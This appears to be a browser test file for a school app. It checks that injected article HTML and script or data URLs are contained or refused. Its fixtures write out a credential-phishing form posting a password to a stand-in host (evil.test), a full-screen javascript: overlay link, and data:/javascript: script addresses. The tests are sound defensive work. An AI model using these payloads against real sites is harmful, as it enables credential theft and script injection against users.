// Hostile data in a real browser: an article with a form and a cover link, and web pages handed
// script addresses. Nothing runs, nothing covers the title bar, nothing leaves the app.
import { afterEach, describe, expect, it } from 'vitest'
import { nav, openApp, sandboxUrl, screenshot, waitForRoute, type OpenedApp } from './helpers'
import { signIn } from './signIn'

const TEACHER = '13900000003'
const MARK = '__qvHostile'

const HOSTILE_ARTICLE =
  '<p>本周安排如下。</p>' +
  '<form action="https://evil.test/steal" method="post"><p>请重新登录</p><input name="pw" placeholder="密码"><button>提交</button></form>' +
  `<a style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.25)" href="javascript:window.${MARK}=1">点此继续</a>` +
  '<div style="position:sticky;top:0;height:2000px;margin-top:-600px;background:rgba(0,0,255,.1)">粘住</div>'

async function signedIn(): Promise<OpenedApp> {
  const app = await openApp()
  await signIn(app.page, TEACHER)
  await app.page.waitForFunction(() => document.querySelector('[data-route].qv-page--top')?.getAttribute('data-route') !== 'pages/login/login_new', undefined, { timeout: 15000 })
  await app.page.evaluate(() => {
    const w = window as unknown as { __opened: string[]; open: (u?: string | URL) => null }
    w.__opened = []
    w.open = (u) => (w.__opened.push(String(u)), null)
  })
  return app
}

describe('address gate and contained articles', () => {
  let app: OpenedApp | undefined
  afterEach(async () => {
    await app?.close()
    app = undefined
  })

  it('an article with a form and a full-screen link stays inside its block; the back arrow still works', async () => {
    app = await signedIn()
    const { page } = app
    await page.route('**/api/QyNews/newsDetailV2**', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ code: 200, msg: '', data: { articleTile: '恶意文章', publishUserName: '某人', publishTime: '2024-09-01 10:00', articleSubTitle: '', articleContent: HOSTILE_ARTICLE } }),
      }),
    )
    await nav.open(page, '/pages/index/noticeList')
    await waitForRoute(page, 'pages/index/noticeList')
    await nav.open(page, '/pages/index/newsInfo?articleId=1')
    await waitForRoute(page, 'pages/index/newsInfo')
    const body = page.locator('.qv-page--top .rich-text')
    await body.locator('p').first().waitFor()
    expect(await body.locator('form, input, button').count()).toBe(0)

    const box = await body.boundingBox()
    const cover = await body.locator('a').boundingBox()
    expect(box && cover).toBeTruthy()
    // The fixed link is laid out against the article block, not the screen.
    expect(cover!.y).toBeGreaterThanOrEqual(box!.y - 0.5)
    expect(cover!.y + cover!.height).toBeLessThanOrEqual(box!.y + box!.height + 0.5)
    const back = await page.locator('.qv-page--top .qv-titlebar__back').boundingBox()
    const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.qv-titlebar__back') !== null, { x: back!.x + back!.width / 2, y: back!.y + back!.height / 2 })
    expect(hit).toBe(true)
    await screenshot(page, 'gate-hostile-article')

    await body.locator('a').click()
    expect(await page.evaluate((m) => (window as unknown as Record<string, unknown>)[m], MARK)).toBeUndefined()
    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual([])
    await page.locator('.qv-page--top .qv-titlebar__back').click()
    await waitForRoute(page, 'pages/index/noticeList')
  })

  it('the web page frames an outside page sandboxed and refuses script and data addresses', async () => {
    app = await signedIn()
    const { page } = app
    const outside = `${sandboxUrl()}/outside/news/52003.html`
    await nav.open(page, `/pages/application/web?url=${encodeURIComponent(outside)}&token=SECRET-TK`)
    await waitForRoute(page, 'pages/application/web')
    const frame = page.locator('.qv-page--top iframe')
    await frame.waitFor()
    expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms allow-popups allow-same-origin')
    expect(await frame.getAttribute('referrerpolicy')).toBe('no-referrer')
    // The address bar never carries the token.
    expect(decodeURIComponent(await page.evaluate(() => location.href))).not.toContain('SECRET-TK')
    await screenshot(page, 'gate-web-page')

    for (const address of [`javascript:window.${MARK}=1`, ' JAVASCRIPT:alert(1)', 'data:text/html,<script>parent.__qvHostile=1</script>']) {
      await nav.open(page, `/pages/application/web?url=${encodeURIComponent(address)}`)
      await page.locator('.qv-page--top .qv-webview__refused', { hasText: '无法打开该地址' }).waitFor()
      expect(await page.locator('.qv-page--top iframe').count()).toBe(0)
    }
    await screenshot(page, 'gate-web-page-refused')
    expect(await page.evaluate((m) => (window as unknown as Record<string, unknown>)[m], MARK)).toBeUndefined()
  })
})
